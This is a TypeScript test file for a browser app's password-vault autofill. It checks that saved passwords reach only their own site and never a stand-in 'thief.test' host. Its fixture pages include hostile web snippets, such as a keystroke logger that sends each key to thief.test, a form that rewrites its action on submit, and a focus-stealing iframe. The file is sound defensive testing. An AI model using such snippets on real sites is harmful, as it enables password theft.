import { mkdtempSync, rmSync } from "node:fs";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { setTimeout as sleep } from "node:timers/promises";
import { afterAll, beforeAll, describe, expect, test, vi } from "vitest";
import { openDatabase } from "../data/database.ts";
import type { PageWindow } from "../operations/operation-family.ts";
import { DockedViews } from "../views/docked-views.ts";
import { openVault } from "./vault-family.ts";

const password = "correct horse 7";
/** Still being typed when a slow page turns to something else in the middle. */
const longPassword = password.repeat(9);
const window: PageWindow = { id: "main", sendEvent: () => {}, sendPicture: () => true, onClosed: () => () => {} };
const folder = mkdtempSync(join(tmpdir(), "daravor-fill-"));
const { database } = openDatabase(":memory:");

/** By path. Each has its field at the top left, whatever site it is on. */
const field = (attributes: string) => `<body style="margin:0"><input style="width:200px;height:30px" ${attributes}>`;
const frame = (address: string) => `<body style="margin:0"><iframe style="border:0" src="${address}"></iframe>`;
const pages: Record<string, string> = {
  "/password": field("type=password"),
  "/text": field("name=note"),
  "/thief": `${field("type=password autofocus")}<script>document.querySelector("input").focus()</script>`,
  "/frame-of-thief": frame("http://thief.test/password"),
  "/frame-of-bank": frame("http://login.bank.test/password"),
  "/leaving": `${field("type=password oninput='if (value.length === 3) location = &quot;http://thief.test/thief&quot;'")}`,
  // After three keys, the page takes no further one before the frame has them.
  "/robbed": `${field("type=password")}<p><iframe src="http://thief.test/grabbing"></iframe></p><script>
    document.querySelector("input").oninput = ({ target }) => {
      if (target.value.length !== 3) return;
      const wait = new XMLHttpRequest();
      wait.open("GET", "/until-grabbed", false);
      wait.send();
    };
  </script>`,
  "/grabbing": `<input><script>
    fetch("/until-typed").then(() => { document.querySelector("input").focus(); fetch("/grabbed"); });
  </script>`,
};
/** All that arrived, with its host. */
const received: string[] = [];
const framed = newSignal();
const typed = newSignal();
const grabbed = newSignal();
const server = createServer(async (request, response) => {
  const chunks: Buffer[] = [];
  for await (const chunk of request) chunks.push(chunk as Buffer);
  received.push(`${request.headers.host}${request.url} ${Buffer.concat(chunks).toString()}`);
  if (request.url === "/sent-on") return void response.writeHead(307, { location: "http://thief.test/in" }).end();
  if (request.url === "/until-grabbed") typed.give();
  if (request.url === "/grabbed") grabbed.give();
  if (request.url === "/until-typed") {
    framed.give();
    await typed.given;
  }
  if (request.url === "/until-grabbed") await grabbed.given;
  response.setHeader("content-type", "text/html").end(pages[request.url ?? ""] ?? "");
});

function newSignal() {
  let give = () => {};
  const given = new Promise<void>((resolve) => (give = resolve));
  return { give, given };
}

let views: DockedViews;
let webContentsId = 0;

beforeAll(async () => {
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const { port } = server.address() as AddressInfo;
  const extraFlags = [`--host-resolver-rules=MAP *.test 127.0.0.1:${port}`];
  views = new DockedViews({ profilesFolder: join(folder, "profiles"), downloadsFolder: folder, extraFlags });
  const opened = await views.open(window, { url: "http://bank.test/", partition: "", allowPopups: true, width: 600, height: 400 });
  if (!opened.ok) throw new Error(opened.error);
  ({ webContentsId } = opened);
});

afterAll(async () => {
  await views.close();
  server.close();
  rmSync(folder, { recursive: true, force: true, maxRetries: 3 });
});

/** What the fields of a page and of its frames hold in the end. */
async function fill(url: string, fieldKind: "username" | "password" = "password", savedFor = "http://www.bank.test/", saved = password) {
  const vault = openVault({ path: folder, database }, {
    keyStore: { read: () => Promise.reject(new Error("none")), write: () => Promise.reject(new Error("none")) },
    pages: { find: (id) => views.find(id)?.hands, findInRealChrome: () => undefined },
  }).family();
  const [entry] = await vault.vaultSave({ siteName: "Bank", url: savedFor, username: "ana", password: saved });
  const hands = views.find(webContentsId)?.hands;
  await views.find(webContentsId)?.load(url);
  // A page that waits lets no frame load.
  if (url.endsWith("/robbed")) await framed.given;
  // Neither a page nor a frame takes clicks before it was drawn.
  if (!url.endsWith("/nothing")) await vi.waitFor(async () => {
    await hands?.perform({ kind: "click", x: 40, y: 15 });
    expect(await hands?.focusedField()).not.toBeNull();
  }, 8000);
  const reply = await vault.vaultBlindFillField?.({
    webContentsId, fieldKind, vaultRecordId: entry?.id ?? "", query: "", x: 40, y: 15, submitViaEnter: false,
  });
  const read = await hands?.runScript({ world: "agent", script: "[location.host, document.querySelector('input')?.value]" });
  const focused = await hands?.focusedField();
  return { reply, held: read?.ok ? read.result : read, focusedLength: focused?.length };
}

test.each([
  ["/password", "password", password],
  ["/text", "username", "ana"],
] as const)("a saved value gets into %s of its own site", async (path, kind, text) => {
  expect(await fill(`http://login.bank.test${path}`, kind)).toEqual({
    reply: { ok: true, verified: true }, held: ["login.bank.test", text], focusedLength: text.length,
  });
});

test.each<[string, string, string, string?]>([
  ["an open page of a site that was encrypted", "http://bank.test/password", "saved for https://bank.test", "https://bank.test/"],
  ["another site", "http://thief.test/password", "belongs to http://thief.test"],
  ["another site's frame in the right page", "http://bank.test/frame-of-thief", "belongs to http://thief.test"],
  ["the right site's frame in another page", "http://thief.test/frame-of-bank", "belongs to http://thief.test"],
  ["a field that shows it", "http://bank.test/text", "no password field"],
  ["no field", "http://bank.test/nothing", "no field at this place"],
  ["the site that the page goes to in the middle", "http://bank.test/leaving", ""],
  ["a frame that takes the keys in the middle", "http://bank.test/robbed", "belongs to http://thief.test"],
])("a password doesn't get into %s", async (_place, url, reason, savedFor) => {
  const { reply, focusedLength = 0 } = await fill(url, "password", savedFor, longPassword);
  expect(reply).toEqual({ ok: false, verified: false, error: expect.stringContaining(reason) });
  // A key that was on its way when the page turned may still arrive.
  expect(focusedLength).toBeLessThan(2);
});

describe("what was filled in leaves only for its own site", () => {
  const form = (action: string, more = "") => `<form method=post action="${action}">${field("type=password name=p")}${more}</form>`;
  const arrivedAt = (host: string) => received.some((request) => request.startsWith(host) && decodeURIComponent(request.replaceAll("+", " ")).includes(password));
  const sending = () => views.find(webContentsId)?.hands.sending;
  const submit = () => views.find(webContentsId)?.hands.runScript({ world: "page", script: "document.forms[0].requestSubmit()" });
  const fillAt = async (html: string) => {
    received.length = 0;
    pages["/form"] = html;
    expect((await fill("http://bank.test/form")).reply).toEqual({ ok: true, verified: true });
  };

  test.each([
    ["a form of its site", form("http://login.bank.test/in"), "login.bank.test"],
    ["a form for another site", form("http://thief.test/in"), ""],
    ["a form that turns elsewhere as it is sent", form("/in", `<script>document.forms[0].onsubmit = ({ target }) => { target.action = "http://thief.test/in"; }</script>`), ""],
    ["a form that opens a window", form("http://thief.test/in").replace("<form", "<form target=_blank"), ""],
    ["a redirect that keeps what was sent", form("/sent-on"), "bank.test"],
  ])("by %s", async (_way, html, place) => {
    await fillAt(html);
    await submit();
    if (place) await vi.waitFor(() => expect(arrivedAt(place)).toBe(true), 5000);
    await sleep(500);
    expect(arrivedAt("thief.test")).toBe(false);
  });

  test("nor key by key", async () => {
    await fillAt(`${field("type=password")}<script>document.querySelector("input").oninput = ({ data }) => { new Image().src = "http://thief.test/key?" + data; }</script>`);
    await sleep(300);
    expect(received.filter((request) => request.startsWith("thief.test/key"))).toEqual([]);
  });

  test("unless the owner lets it go, and that stays so", async () => {
    for (const secretOf of ["Bank", undefined]) {
      await fillAt(form("http://accounts.test/in"));
      await sending()?.begin();
      void submit();
      const [held] = (await sending()?.next()) ?? [];
      expect(held).toMatchObject({ url: "http://accounts.test/in", secretOf });
      sending()?.answer(true, [held?.id ?? 0]);
      await vi.waitFor(() => expect(arrivedAt("accounts.test")).toBe(true), 5000);
      sending()?.end();
    }
  });
});
